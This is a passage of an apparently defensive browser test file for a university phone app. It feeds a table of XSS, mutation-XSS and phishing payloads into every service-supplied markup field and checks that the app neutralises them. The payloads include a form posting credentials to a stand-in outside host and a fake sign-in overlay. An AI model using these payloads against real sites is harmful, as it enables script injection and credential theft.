/*
 * Hostile fragments: every field of a web-service reply that the app places as markup gets each
 * payload of one table of cross-site-scripting and phishing tricks, in the built app. The
 * replies come from the stand-in service and are rewritten in the browser on their way in, so
 * the app sees them exactly as it would see a compromised service's.
 *
 * The page's Content-Security-Policy is switched off here: what is under test is the
 * fragments' own sanitising and placing, not the policy behind it.
 *
 * For every field and payload: no script ran (each payload tries to call `__pwned` with its own
 * name, and no dialog opened), nothing in the placed markup can run a script or take the app
 * elsewhere, a tap on each of its links leaves the app where it is, and nothing is left that
 * could pose as the app's sign-in.
 */
import type { Page, Route } from 'playwright-core';
import { afterAll, beforeAll, describe, it } from 'vitest';
import {
  baseUrl,
  closeBrowser,
  demo,
  type PhonePage,
  phonePage,
  pullToRefresh,
  service,
  setDevice,
  signedInPhone,
} from './browser';

/**
 * A reply after JSON.parse. Its values stay unknown because nearly every put function overwrites a
 * member without reading it; only the profile session reads one (patdata) and casts it.
 */
type Reply = Record<string, unknown>;

/** One trick; `{{id}}` becomes the field and payload it was sent in, `{{n}}` a number of its own. */
interface Payload {
  /**
   * Names the column in results and is the second half of the id. It has to differ between
   * payloads: two of the same kind would share one cell, and the count check at the end of each
   * test would fall short of payloads.length.
   */
  kind: string;
  html: string;
}

/**
 * The id tells runSession which field a call came from. For the first payload in the coming-up
 * field it reads __pwned('coming-up entry (html_next) / script element').
 */
const trap = "__pwned('{{id}}')";
/**
 * An origin other than the service's own. Requests to it are answered inside the browser by the
 * route that watch installs, so a run needs no such host.
 */
const outside = 'https://outside.example';

/**
 * A payload's position is its case number n, so the order sets both the marks in the markup and
 * the column numbers of the printed table. Each session goes through the whole list, one load per
 * entry.
 */
const payloads: readonly Payload[] = [
  { kind: 'script element', html: `<script>${trap}</script>` },
  { kind: 'event attribute', html: `<img src="x" onerror="${trap}"><b onmouseover="${trap}">x</b>` },
  {
    kind: 'event on open details',
    html: `<details open ontoggle="${trap}"><summary>More</summary>x</details>`,
  },
  { kind: 'javascript: link', html: `<a href="javascript:${trap}">Open</a>` },
  { kind: 'encoded javascript: link', html: `<a href="JaVa&#x09;ScRiPt:${trap}">Open</a>` },
  {
    kind: 'data: link',
    html: `<a href="data:text/html,&lt;script&gt;opener.${trap}&lt;/script&gt;" target="_blank">Open</a>`,
  },
  { kind: 'srcdoc frame', html: `<iframe srcdoc="&lt;script&gt;parent.${trap}&lt;/script&gt;"></iframe>` },
  {
    kind: 'image map',
    html: `<img src="x.png" usemap="#m{{n}}" width="300" height="300"><map name="m{{n}}"><area shape="rect" coords="0,0,300,300" href="${outside}/"></map>`,
  },
  {
    kind: 'form posting elsewhere',
    html: `<form action="${outside}/collect" method="post"><input name="user"><button formaction="${outside}/take">Go</button></form>`,
  },
  { kind: 'SVG script', html: `<svg><script>${trap}</script></svg>` },
  { kind: 'SVG onload', html: `<svg onload="${trap}"><circle r="5"></circle></svg>` },
  {
    kind: 'SVG xlink:href',
    html: `<svg><a xlink:href="javascript:${trap}"><text x="10" y="20">Open</text></a><use xlink:href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='${trap}'/&gt;&lt;/svg&gt;#x"></use></svg>`,
  },
  {
    kind: 'mXSS noscript',
    html: `<noscript><p title="</noscript><img src=x onerror=${trap}>"></p></noscript>`,
  },
  {
    kind: 'mXSS template',
    html: `<template><style></template><img src=x onerror="${trap}"></style></template><template><svg></template><img src=x onerror="${trap}"></svg></template>`,
  },
  {
    kind: 'mXSS math mglyph style',
    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${trap}&gt;">`,
  },
  {
    kind: 'mXSS svg style',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${trap}>">`,
  },
  {
    kind: 'sign-in overlay',
    html: `<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff; padding: 48px 24px"><h1>Pellmoor University</h1><p>Your session has ended. Sign in again.</p><label>Username <input name="username"></label><label>Password <input type="password" name="password"></label><a href="${outside}/signin" class="button button-fill">Sign In</a></div>`,
  },
  {
    kind: 'pop-over sign-in',
    html: `<button class="button" popovertarget="p{{n}}" popovertargetaction="show">Sign in again</button><div popover="manual" id="p{{n}}" style="inset: 0; width: 100vw; height: 100vh; border: 0; background: #fff"><h1>Sign in</h1><input type="password" name="password"></div>`,
  },
  {
    kind: 'modal dialog by command',
    html: `<button class="button" commandfor="d{{n}}" command="show-modal">Sign in again</button><dialog id="d{{n}}" style="width: 100vw; height: 100vh; max-width: none; max-height: none"><h1>Sign in</h1><input type="password" name="password"></dialog>`,
  },
  { kind: 'base address', html: `<base href="${outside}/">` },
  { kind: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${outside}/">` },
  {
    kind: 'data_ value with markup',
    html: `<span data_location="&lt;img src=x onerror=${trap}&gt;" data_name="&lt;b&gt;x&lt;/b&gt;">x</span>`,
  },
  {
    kind: 'data_ value JaVa&#x09;ScRiPt:',
    html: `<a class="item-link" href="#" data_href="JaVa&#x09;ScRiPt:${trap}" data_url=" &#x0A;javascript:${trap}">x</a>`,
  },
  {
    kind: 'object and embed',
    html: `<object data="javascript:${trap}"></object><embed src="data:text/html,&lt;script&gt;${trap}&lt;/script&gt;">`,
  },
];

/**
 * The number keeps references inside one payload in step: the image map is entry 7, so its usemap
 * becomes #m7 and its map is named m7. Both placeholders are replaced wherever they occur, as a
 * payload may hold the trap more than once.
 */
function bareFor(payload: Payload, id: string, n: number): string {
  return payload.html.replaceAll('{{id}}', id).replaceAll('{{n}}', String(n));
}

/** The payload after a mark of its case, by which the driver sees it placed. */
function payloadFor(payload: Payload, id: string, n: number): string {
  // The mark stands in front because some payloads leave elements open, and a mark behind them
  // would be parsed as part of the payload. The attribute counts from 0 and the text from 1, so n
  // = 4 gives data-hostile-case="4" and "Case 5.". The full stop keeps "Case 1." from matching
  // "Case 12.".
  return `<span data-hostile-case="${n}">Case ${n + 1}.</span>${bareFor(payload, id, n)}`;
}

/** A field of a reply that the app places: where it goes and how the payload is put into the reply. */
interface Field {
  /**
   * Key of the field in results and the first half of the trap's id. All sessions write to the
   * same map, so a row name must be unique across them, not just within its own session.
   */
  row: string;
  /**
   * Compared with the request's whole pathname, without the query. Several fields may share a
   * path; they are then told apart by query, or all written into the same reply.
   */
  path: string;
  /** query values the request carries, where the path serves several kinds of reply */
  query?: Readonly<Record<string, string>>;
  /** puts the case's markup into the reply as the service would; `bare` is it without its mark */
  put: (reply: Reply, html: string, bare: string) => void;
  /** the area the field is placed into */
  area: string;
  /** waits until case n has been placed, when the mark inside the markup cannot show it */
  placed?: (page: Page, n: number) => Promise<void>;
  /** brings the area on screen before it is looked at */
  show?: (page: Page) => Promise<void>;
}

/** Fields placed by the same loads, run in one page session. */
interface Session {
  name: string;
  /**
   * The order counts: runSession places, inspects and taps one field before it turns to the next,
   * so a later field's placed may start from the page on which the one before it ended.
   */
  fields: readonly Field[];
  /** a phone on the screen from which the loads start */
  start: () => Promise<PhonePage>;
  /** one load of every field of the session */
  load: (page: Page, n: number) => Promise<void>;
  /** after the checks: back to where the next load starts */
  after?: (page: Page) => Promise<void>;
}

/** The selector of `inner` inside each of the area's selectors. */
function within(area: string, inner: string): string {
  // A plain suffix would bind to the last selector of the list only. With the area "#kb-challenge,
  // #kb-challenge-intro" and the inner selector "b" the result is "#kb-challenge b,
  // #kb-challenge-intro b". The split is at every comma, so an area must not hold one inside
  // brackets or a pseudo-class. A wait on the result ends as soon as one of the parts matches.
  return area
    .split(',')
    .map((part) => `${part.trim()} ${inner}`)
    .join(', ');
}

/**
 * Builds the put function for a field that fills a single member of the reply. It takes the marked
 * markup and leaves the bare form unused.
 */
const set =
  (key: string) =>
  (reply: Reply, html: string): void => {
    reply[key] = html;
  };

/** A tap through the shell's own listeners, whatever lies over the element. */
async function tap(page: Page, selector: string): Promise<void> {
  // Attached is enough here, since the element may sit in a hidden tab or under a layer.
  await page.waitForSelector(selector, { state: 'attached' });
  // A click made inside the page skips the driver's checks for visibility and covering, and sends
  // no touch events. With several matches the first one is clicked.
  await page.$eval(selector, (el) => (el as HTMLElement).click());
}

/**
 * Returns once the named page is the current one of its tab. Its content may still be on the way,
 * so callers wait for the case's mark separately.
 */
async function openPage(page: Page, link: string, tab: string, name: string): Promise<void> {
  await tap(page, link);
  await page.waitForSelector(`#${tab} .page[data-name="${name}"].page-current`);
}

/**
 * The name is that of the page expected underneath, not of the one being left. Waiting for it to
 * be current keeps the next tap from landing in a page that is still going away.
 */
async function back(page: Page, tab: string, name: string): Promise<void> {
  await tap(page, `#${tab} .page-current .navbar .back`);
  await page.waitForSelector(`#${tab} .page[data-name="${name}"].page-current`);
}

async function showTab(page: Page, tab: string): Promise<void> {
  await tap(page, `.toolbar .tab-link[href="#${tab}"]`);
  await page.waitForSelector(`#${tab}.tab-active .page-current`);
}

/** Signed in, with transitions kept short, on the given tab. */
async function signedIn(tab = 'view-1'): Promise<PhonePage> {
  const phone = await signedInPhone();
  await phone.page.emulateMedia({ reducedMotion: 'reduce' });
  // The home tab is the one on screen after a sign-in, so it needs no tap.
  if (tab !== 'view-1') await showTab(phone.page, tab);
  return phone;
}

/**
 * Signed in on a tab whose first load has been placed and whose pull is bound: a pull's reply
 * then comes after the first load's, which cannot overwrite what the pull placed.
 */
async function signedInLoaded(tab: string, firstContent: string): Promise<PhonePage> {
  const phone = await signedIn(tab);
  await phone.page.waitForSelector(firstContent, { state: 'attached' });
  // The pull is installed with the components that follow the first screen: pull once it listens.
  await phone.page.waitForFunction((content) => {
    const element = document.querySelector(content) as
      | (Element & { f7PullToRefresh?: { eventsListeners?: Record<string, unknown[]> } })
      | null;
    return (element?.f7PullToRefresh?.eventsListeners?.refresh?.length ?? 0) > 0;
  }, `#${tab} .page-current .ptr-content`);
  return phone;
}

/** Waits until a stored value under the key prefix holds case n (a page shows it from the store). */
async function storedHolds(page: Page, prefix: string, n: number): Promise<void> {
  // The function runs in the page and sees only what is passed as its argument, hence the pair of
  // prefix and mark. One matching key is enough: for modulehtml_html_ that is any key starting
  // with pellmoor:modulehtml_html_. The closing quote in the mark keeps case 1 from matching case
  // 12.
  await page.waitForFunction(
    ([start, mark]) =>
      Object.keys(localStorage).some(
        (key) => key.startsWith(`pellmoor:${start}`) && (localStorage.getItem(key) ?? '').includes(mark),
      ),
    [prefix, `data-hostile-case="${n}"`] as const,
    { timeout: 10_000 },
  );
}

const timetablePath = '/v2/timetable/timetablev2.php';
const amPath = '/v2/timetable/am.php';
const sessionDetailsPath = '/v2/timetable/sessiondetails.php';
const notificationsPath = '/v2/notifications/notifications.php';
/**
 * Serves news, knowledge base and challenges alike; every field on this path therefore names its
 * display value in query.
 */
const sharePointPath = '/v2/sharepoint/announcementsv1.php';
/**
 * The module list, module page and activity page sessions all use this path without a query. They
 * differ in which members of the one reply they rewrite.
 */
const modulesPath = '/v2/moodle/moodlev1.php';
const detailsPage = '#view-1 .page[data-name="sessiondetails"]';
/**
 * Each name is used twice, as a member of the reply and as the ending of the class the fact is
 * shown in, so an entry must fit both.
 */
const sessionFacts = ['start', 'duration', 'module', 'activitytype', 'location'] as const;

/** Every one of a session's facts is a fragment of its own. */
function putFacts(reply: Reply, html: string): void {
  // All five facts receive the same markup and the same mark, so they count as one field in the
  // results.
  for (const fact of sessionFacts) reply[fact] = html;
}

function factAreas(page: string): string {
  // Gives one selector for each fact, such as "#view-1 .page[data-name="sessiondetails"]
  // .sessiondetails-start", joined by commas. The wait for the mark ends with the first fact
  // placed, while inspectArea goes through all of them.
  return sessionFacts.map((fact) => `${page} .sessiondetails-${fact}`).join(', ');
}

const sessions: readonly Session[] = [
  {
    name: 'Today page',
    fields: [
      {
        row: 'coming-up entry (html_next)',
        path: timetablePath,
        put: set('html_next'),
        area: '#home-comingup',
      },
      {
        row: "today's list (html_upcoming)",
        path: timetablePath,
        put: set('html_upcoming'),
        area: '#home-today',
      },
      {
        row: 'important messages (cardhtml)',
        path: '/v2/pass/status.php',
        put: set('cardhtml'),
        area: '#home-messages',
      },
      {
        row: 'notifications (list)',
        path: notificationsPath,
        query: { operation: 'list' },
        // The count is set along with the list, so that the two do not depend on how many
        // notifications the service happens to report.
        put: (reply, html) => {
          reply.html = html;
          reply.PNcount = 3;
        },
        area: '#home-notifications-list',
      },
    ],
    start: () => signedIn(),
    // This one tap has to bring all four replies; runSession then waits for the mark in each of
    // the four areas in turn.
    load: (page) => tap(page, '#home-refresh'),
  },
  {
    name: 'anytime sessions',
    fields: [
      {
        row: 'anytime sessions (asyncv1)',
        path: '/v2/timetable/asyncv1.php',
        put: (reply, html) => {
          reply.anytimesessions_html = html;
          reply.anytimesessions_count = 3;
        },
        area: '#view-1 .anytime-sessions-list',
        // The store is checked first, because the pull that started the load may still be waiting
        // for its reply. Opening the page before the new markup is stored could show the case
        // before it.
        placed: async (page, n) => {
          await page.waitForFunction(
            (mark) => (localStorage.getItem('pellmoor:NTimeTableEventAsync_html') ?? '').includes(mark),
            `data-hostile-case="${n}"`,
          );
          await openPage(page, '#home-anytime a', 'view-1', 'anytimesessions');
          await page.waitForSelector(`#view-1 .anytime-sessions-list [data-hostile-case="${n}"]`, {
            state: 'attached',
          });
        },
      },
    ],
    start: () => signedIn(),
    load: (page) => pullToRefresh(page, '#view-1 .page-home .page-content'),
    // The load pulls on the home page, so the sessions page has to be left again before the next
    // case.
    after: (page) => back(page, 'view-1', 'index'),
  },
  {
    name: 'full timetable',
    fields: [
      {
        row: 'full timetable (upcomingv1)',
        path: '/v2/timetable/upcomingv1.php',
        put: set('html'),
        area: '#view-1 .all-events-list',
      },
    ],
    // The timetable page stays open for the whole session: each load pulls on the page itself, so
    // no after step is needed.
    start: async () => {
      const phone = await signedIn();
      await openPage(phone.page, '#home-all-events', 'view-1', 'all-events');
      return phone;
    },
    load: (page) => pullToRefresh(page, '#view-1 .page[data-name="all-events"] .page-content'),
  },
  {
    name: 'session details',
    fields: [
      {
        row: 'session facts (start … location)',
        path: sessionDetailsPath,
        put: putFacts,
        area: factAreas(detailsPage),
      },
      {
        row: 'lecturers (staffinghtml)',
        path: sessionDetailsPath,
        put: set('staffinghtml'),
        area: `${detailsPage} .sessiondetails-staff`,
      },
    ],
    start: () => signedIn(),
    // Opening the page is what sends the request. Each case therefore opens it anew, and after
    // returns to the card that holds the link. The timetable reply is not rewritten in this
    // session, so that link stays in place.
    load: (page) =>
      openPage(page, '#view-1 .timetable-comingup a.timetable-card-details', 'view-1', 'sessiondetails'),
    after: (page) => back(page, 'view-1', 'index'),
  },
  {
    name: 'sign-in',
    fields: [
      {
        row: 'sign-in failure (failuremessage)',
        path: '/v2/user/authorise.php',
        // Turns the service's answer into a refusal. With the flag set to the string 'false' and
        // the uniqueid removed, the sign-in screen stays up, and the same button can be tapped for
        // the next case without an after step.
        put: (reply, html) => {
          reply.loginsuccess = 'false';
          reply.failuremessage = html;
          delete reply.uniqueid;
        },
        area: '#signin-failure',
      },
    ],
    // Starts signed out, unlike the other sessions. The username and password are filled in once
    // and serve for every load.
    start: async () => {
      const phone = await phonePage();
      await phone.page.emulateMedia({ reducedMotion: 'reduce' });
      await phone.page.goto(`${baseUrl()}/`);
      await phone.page.fill('#signin-username', demo.username);
      await phone.page.fill('#signin-password', demo.password());
      return phone;
    },
    load: (page) => tap(page, '#signin-button'),
  },
  {
    name: 'check-in',
    fields: [
      {
        row: 'check-in refusal (errormessage)',
        path: amPath,
        query: { operation: 'setam' },
        // Only the setam operation is rewritten; other requests to the same path in this session
        // go through as the service answers them.
        put: (reply, html) => {
          reply.result = 'N';
          reply.errormessage = html;
        },
        area: '#am-status-text',
      },
    ],
    start: async () => {
      const phone = await signedIn();
      // Away from campus, so that the service itself would refuse too.
      await setDevice(phone.page, {
        beaconsInRange: [],
        position: { latitude: 44.2861, longitude: -27.9344, accuracy: 10 },
        positionDelayMs: 0,
      });
      return phone;
    },
    load: async (page) => {
      await tap(page, '#home-comingup .am-checkin');
      await page.waitForSelector('#am-confirm:visible');
      await tap(page, '#am-confirm');
      // The precise fix and the beacon stage wait on timers of their own.
      await page.clock.fastForward(12_000);
    },
    after: async (page) => {
      await tap(page, '#am-close');
      await page.waitForSelector('#am-pane', { state: 'hidden' });
    },
  },
  {
    name: 'attendance',
    fields: [
      {
        row: 'attendance note (captionnote)',
        path: amPath,
        query: { operation: 'percentdata-corrected' },
        put: set('captionnote'),
        area: '#am-note',
      },
      {
        row: 'module figures (ammodulepercentages)',
        path: amPath,
        query: { operation: 'ammodulepercentages' },
        put: set('html'),
        area: '#am-tab-modules',
        // The size check in inspectArea measures boxes on the screen, and an element in a panel
        // that is not displayed has an empty box. The segment is therefore selected before the
        // area is looked at.
        show: (page) => tap(page, '#am-seg-modules'),
      },
      {
        row: 'attendance history (checkinhistory)',
        path: amPath,
        query: { operation: 'checkinhistory' },
        put: set('html'),
        area: '#am-tab-history',
        show: (page) => tap(page, '#am-seg-history'),
      },
    ],
    start: () => signedIn('view-5'),
    load: (page) => openPage(page, '#me-attendance', 'view-5', 'attendance'),
    after: (page) => back(page, 'view-5', 'me'),
  },
  {
    name: 'engagement',
    fields: [
      {
        row: 'engagement note (captionnote)',
        path: amPath,
        query: { operation: 'engagementdata' },
        put: set('captionnote'),
        area: '#am-engagement-note',
      },
    ],
    start: () => signedIn('view-5'),
    load: (page) => openPage(page, '#me-engagement', 'view-5', 'engagement'),
    after: (page) => back(page, 'view-5', 'me'),
  },
  {
    name: 'absence report',
    fields: [
      {
        row: 'absence report facts (sessiondetails)',
        path: sessionDetailsPath,
        put: putFacts,
        area: factAreas('#view-5 .page[data-name="attendance_report"]'),
      },
    ],
    // The link to the report comes from the history list of an ordinary reply. This session
    // rewrites the session details only, so the link remains usable for every case. It is waited
    // for as attached, since the history need not be the segment on show.
    start: async () => {
      const phone = await signedIn('view-5');
      await openPage(phone.page, '#me-attendance', 'view-5', 'attendance');
      await phone.page.waitForSelector('#am-tab-history .attendance_absence_report', { state: 'attached' });
      return phone;
    },
    load: (page) =>
      openPage(page, '#am-tab-history .attendance_absence_report', 'view-5', 'attendance_report'),
    // Back to the attendance page, not to the root of the tab, because the next load taps a link
    // on it.
    after: (page) => back(page, 'view-5', 'attendance'),
  },
  {
    name: 'notification page',
    fields: [
      {
        row: 'notification (getdetails)',
        path: notificationsPath,
        query: { operation: 'getdetails' },
        put: set('html'),
        area: '#notification-body',
      },
    ],
    // An entry of the ordinary list must be there before the first load can open it. The list
    // operation is not rewritten here, only getdetails.
    start: async () => {
      const phone = await signedIn();
      await phone.page.waitForSelector('#home-notifications .notification-entry .item-link', {
        state: 'attached',
      });
      return phone;
    },
    load: (page) =>
      openPage(page, '#home-notifications .notification-entry .item-link', 'view-1', 'notificationdetails'),
    after: (page) => back(page, 'view-1', 'index'),
  },
  {
    name: 'news page',
    fields: [
      {
        row: 'news list (display a)',
        path: sharePointPath,
        query: { display: 'a' },
        put: set('html'),
        area: '#news-list',
      },
      {
        row: 'top news (display topa)',
        path: sharePointPath,
        query: { display: 'topa' },
        put: set('html'),
        area: '#news-slides',
      },
    ],
    start: () => signedIn('view-4'),
    // One opening of the page requests both fields. Their display values, 'a' and 'topa', are
    // compared for equality, so neither reply is taken for the other.
    load: (page) => openPage(page, '#more-news', 'view-4', 'news'),
    after: (page) => back(page, 'view-4', 'services'),
  },
  {
    name: 'news item',
    fields: [
      {
        row: 'news item (display newsitem)',
        path: sharePointPath,
        query: { display: 'newsitem' },
        put: set('html'),
        area: '#news-item-body',
      },
    ],
    // Leaves the news list open with its ordinary links, as each load opens the first of them and
    // after returns to the list.
    start: async () => {
      const phone = await signedIn('view-4');
      await openPage(phone.page, '#more-news', 'view-4', 'news');
      await phone.page.waitForSelector('#news-list .news-entries li a', { state: 'attached' });
      return phone;
    },
    load: (page) => openPage(page, '#news-list .news-entries li a', 'view-4', 'newsdetails'),
    after: (page) => back(page, 'view-4', 'news'),
  },
  {
    name: 'knowledge-base categories',
    fields: [
      {
        row: 'categories (display kbcat)',
        path: sharePointPath,
        query: { display: 'kbcat' },
        put: set('html'),
        area: '#health-wellbeing',
      },
    ],
    start: () => signedInLoaded('view-6', '#health-wellbeing .kb-categories li a'),
    load: (page) => pullToRefresh(page, '#view-6 .page-current .page-content'),
  },
  {
    name: 'knowledge-base articles',
    fields: [
      {
        row: 'article list (display kbarticles)',
        path: sharePointPath,
        query: { display: 'kbarticles' },
        put: set('html'),
        area: '#kb-article-list',
      },
    ],
    // The categories come from an unchanged reply; the session rewrites only the article list
    // behind the first of them.
    start: async () => {
      const phone = await signedIn('view-6');
      await phone.page.waitForSelector('#health-wellbeing .kb-categories li a', { state: 'attached' });
      return phone;
    },
    load: (page) => openPage(page, '#health-wellbeing .kb-categories li a', 'view-6', 'kbcategoryarticles'),
    after: (page) => back(page, 'view-6', 'Support'),
  },
  {
    name: 'article and challenge',
    fields: [
      {
        row: 'article (display kbitem)',
        path: sharePointPath,
        query: { display: 'kbitem' },
        put: set('html'),
        area: '#kb-article-body',
        // This field and the next each have a page of their own, so the opening is done here and
        // not in load. One case runs from the list to the article, back to the list, on to the
        // challenge, and back again in after.
        placed: async (page, n) => {
          await openPage(page, '#kb-article-list a[href^="kbarticledetails"]', 'view-6', 'kbarticledetails');
          await page.waitForSelector(`#kb-article-body [data-hostile-case="${n}"]`, { state: 'attached' });
        },
      },
      {
        row: 'challenge (display fivesteparticles)',
        path: sharePointPath,
        query: { display: 'fivesteparticles' },
        // The reply has two members that are placed in two areas; both get the markup. The wait
        // below looks for the mark in the first area, and the inspection covers both.
        put: (reply, html) => {
          reply.html = html;
          reply.intro = html;
        },
        area: '#kb-challenge, #kb-challenge-intro',
        // Begins on the article page that the field before it left open. By then that article has
        // been inspected and tapped, so leaving it loses nothing.
        placed: async (page, n) => {
          await back(page, 'view-6', 'kbcategoryarticles');
          await openPage(
            page,
            '#kb-article-list a[href^="fivestepchallenge"]',
            'view-6',
            'fivestepchallenge',
          );
          await page.waitForSelector(`#kb-challenge [data-hostile-case="${n}"]`, { state: 'attached' });
        },
      },
    ],
    start: async () => {
      const phone = await signedIn('view-6');
      await openPage(phone.page, '#health-wellbeing .kb-categories li a', 'view-6', 'kbcategoryarticles');
      return phone;
    },
    // There is no load common to both fields; each one's placed sends its own request by opening
    // its page.
    load: async () => undefined,
    after: (page) => back(page, 'view-6', 'kbcategoryarticles'),
  },
  {
    name: 'module list',
    fields: [
      { row: 'module list (moodlev1 html)', path: modulesPath, put: set('html'), area: '#learning-modules' },
    ],
    start: () => signedInLoaded('view-2', '#learning-modules a[href^="moduledetails"]'),
    load: (page) => pullToRefresh(page, '#view-2 .page-current .page-content'),
  },
  {
    name: 'module page',
    fields: [
      {
        row: 'module page (moodlev1 html_<course>)',
        path: modulesPath,
        // Matches keys with a single part after html_, such as html_101, but not html_quiz_7 and
        // not the plain html member. The module list thus keeps the links by which the module page
        // is opened.
        put: (reply, html) => {
          for (const key of Object.keys(reply)) if (/^html_[^_]+$/.test(key)) reply[key] = html;
        },
        area: '#module-body',
        // The page is filled from the store, so the new case must have arrived there before the
        // page is opened.
        placed: async (page, n) => {
          await storedHolds(page, 'modulehtml_html_', n);
          await openPage(page, '#learning-modules a[href^="moduledetails"]', 'view-2', 'moduledetails');
          await page.waitForSelector(`#module-body [data-hostile-case="${n}"]`, { state: 'attached' });
        },
      },
    ],
    start: () => signedInLoaded('view-2', '#learning-modules a[href^="moduledetails"]'),
    load: (page) => pullToRefresh(page, '#view-2 .page-current .page-content'),
    after: (page) => back(page, 'view-2', 'elearning'),
  },
  {
    name: 'activity page',
    fields: [
      {
        row: 'activity page (moodlev1 html_<type>_<id>)',
        path: modulesPath,
        // The counterpart of the module page's pattern: a second underscore is required, so
        // html_quiz_7 matches and html_101 does not. The module page keeps its ordinary content
        // and with it the link to the activity.
        put: (reply, html) => {
          for (const key of Object.keys(reply)) if (/^html_[^_]+_/.test(key)) reply[key] = html;
        },
        area: '#module-activity-body',
        // The stored prefix covers modules and activities alike, but only activity members carry a
        // mark in this session, so a hit means that the activity's markup has arrived. The
        // activity is then reached through its module's page.
        placed: async (page, n) => {
          await storedHolds(page, 'modulehtml_html_', n);
          await openPage(page, '#learning-modules a[href^="moduledetails"]', 'view-2', 'moduledetails');
          await openPage(page, '#module-body .module-activities li a', 'view-2', 'moduleactivitydetails');
          await page.waitForSelector(`#module-activity-body [data-hostile-case="${n}"]`, {
            state: 'attached',
          });
        },
      },
    ],
    start: () => signedInLoaded('view-2', '#learning-modules a[href^="moduledetails"]'),
    load: (page) => pullToRefresh(page, '#view-2 .page-current .page-content'),
    after: async (page) => {
      await back(page, 'view-2', 'moduledetails');
      await back(page, 'view-2', 'elearning');
    },
  },
  {
    name: 'profile pop-up',
    fields: [
      {
        row: 'profile pop-up (patdata)',
        path: '/v2/user/profile.php',
        // The name is set after the loop, which would otherwise replace it with the bare form. It
        // alone carries the mark, so "Case n." turns up in one place only. If the reply has no
        // patdata, an object with just the name is created.
        put: (reply, html, bare) => {
          const pat = (reply.patdata ?? {}) as Reply;
          for (const member of Object.keys(pat)) pat[member] = bare;
          pat.name = html;
          reply.patdata = pat;
        },
        area: '#popup-profile',
        // The pop-up is opened from the chip, so the chip must hold the new case first; tapping
        // too soon would show the previous one. The last wait goes by the text of the name, "Case
        // 5." for n = 4, and not by an element carrying the mark.
        placed: async (page, n) => {
          await page.waitForFunction(
            (mark) =>
              document.querySelector('#me-pat .contactchip')?.getAttribute('data_name')?.includes(mark),
            `data-hostile-case="${n}"`,
          );
          // A real tap: after a pull, the kit takes a click without a touch before it for the end of the swipe.
          await page.tap('#me-pat .contactchip');
          await page.waitForSelector('#popup-profile.modal-in');
          await page.waitForFunction(
            (text) => document.getElementById('profile-popup-name')?.textContent?.includes(text),
            `Case ${n + 1}.`,
          );
        },
      },
    ],
    start: () => signedIn('view-5'),
    load: (page) => pullToRefresh(page, '#view-5 .page-current .page-content'),
    // The next load pulls on the page beneath, so the pop-up must be gone, not merely closing.
    after: async (page) => {
      await tap(page, '#popup-profile .popup-close');
      await page.waitForSelector('#popup-profile', { state: 'hidden' });
    },
  },
];

/** What went wrong in one cell, empty when it passed. */
type Findings = string[];

/**
 * Findings by row and then by kind of payload. An empty list means passed, and a cell that is not
 * there means the case was never finished. The tests run side by side and all write here, each
 * under its own rows.
 */
const results = new Map<string, Map<string, Findings>>();

/**
 * A second record for the same row and kind replaces the first; it does not add to it.
 */
function record(row: string, kind: string, findings: Findings): void {
  if (!results.has(row)) results.set(row, new Map());
  results.get(row)?.set(kind, findings);
}

/** Everything in the area that could run a script, leave the app or pose as its sign-in. */
function inspectArea(page: Page, area: string): Promise<Findings> {
  return page.evaluate((selector) => {
    const found: string[] = [];
    const roots = [...document.querySelectorAll(selector)];
    if (roots.length === 0) return [`${selector} is not on the page`];
    // White space and control characters a browser skips inside a scheme.
    const squeeze = (value: string) =>
      // biome-ignore lint/suspicious/noControlCharactersInRegex: these are exactly what the browser skips
      value.replace(/[\u0000-\u0020\u007f-\u00a0\u1680\u180e\u2000-\u2029\u205f\u3000\ufeff]/g, '');
    const scriptScheme = /^(?:javascript|vbscript|data):/i;
    const addressAttributes = new Set([
      'href',
      'xlink:href',
      'src',
      'action',
      'formaction',
      'data',
      'poster',
    ]);
    const here = window.location.origin;
    const elsewhere = (value: string) => {
      try {
        return new URL(value, window.location.href).origin !== here;
      } catch {
        return false;
      }
    };
    const viewport = window.innerWidth * window.innerHeight;
    for (const root of roots) {
      const forbidden = root.querySelectorAll(
        'script, map, area, iframe, frame, frameset, object, embed, base, meta, link, style',
      );
      for (const el of forbidden) found.push(`a <${el.localName}> element`);
      // A form may stay, but with nothing that would send it anywhere.
      for (const el of root.querySelectorAll('form, form button, form input')) {
        for (const attr of ['action', 'method', 'enctype', 'target', 'formmethod', 'formtarget']) {
          if (el.hasAttribute(attr)) found.push(`${attr} on a <${el.localName}> of a form`);
        }
      }
      for (const el of root.querySelectorAll(':modal, :popover-open'))
        found.push(`a <${el.localName}> over the whole app`);
      for (const el of root.querySelectorAll('*')) {
        const name = el.localName;
        for (const attribute of el.attributes) {
          const attr = attribute.name.toLowerCase();
          const value = attribute.value;
          if (attr.startsWith('on')) found.push(`${attr} on <${name}>`);
          if (attr === 'srcdoc' || /^(?:popover|command|interestfor)/.test(attr))
            found.push(`${attr} on <${name}>`);
          if (addressAttributes.has(attr)) {
            if (scriptScheme.test(squeeze(value))) found.push(`${attr}="${value}" on <${name}>`);
            // A link to another origin is what the shell opens outside; the tap below shows it.
            else if (attr !== 'href' && attr !== 'xlink:href' && attr !== 'src' && elsewhere(value))
              found.push(`${attr}="${value}" on <${name}>`);
          }
          if (
            attr.startsWith('data_') &&
            (value.includes('<') || /(?:java|vb)script:|^data:/i.test(squeeze(value)))
          )
            found.push(`${attr}="${value}" on <${name}>`);
        }
        if (name === 'input' && (el as HTMLInputElement).type === 'password') found.push('a password input');
        const style = getComputedStyle(el);
        if (style.position === 'fixed' || style.position === 'sticky') {
          const box = el.getBoundingClientRect();
          const w = Math.max(0, Math.min(box.right, window.innerWidth) - Math.max(box.left, 0));
          const h = Math.max(0, Math.min(box.bottom, window.innerHeight) - Math.max(box.top, 0));
          if (w * h > viewport / 2) found.push(`a ${style.position} <${name}> over most of the screen`);
        }
      }
    }
    return found;
  }, area);
}

/**
 * Taps every link the area kept that leads to another origin or is no web address, and every
 * control that would open something by itself.
 */
async function tapControls(page: Page, area: string): Promise<number> {
  return page.evaluate((selector) => {
    let tapped = 0;
    const click = (el: Element) => {
      el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, view: window }));
      tapped += 1;
    };
    for (const root of document.querySelectorAll(selector)) {
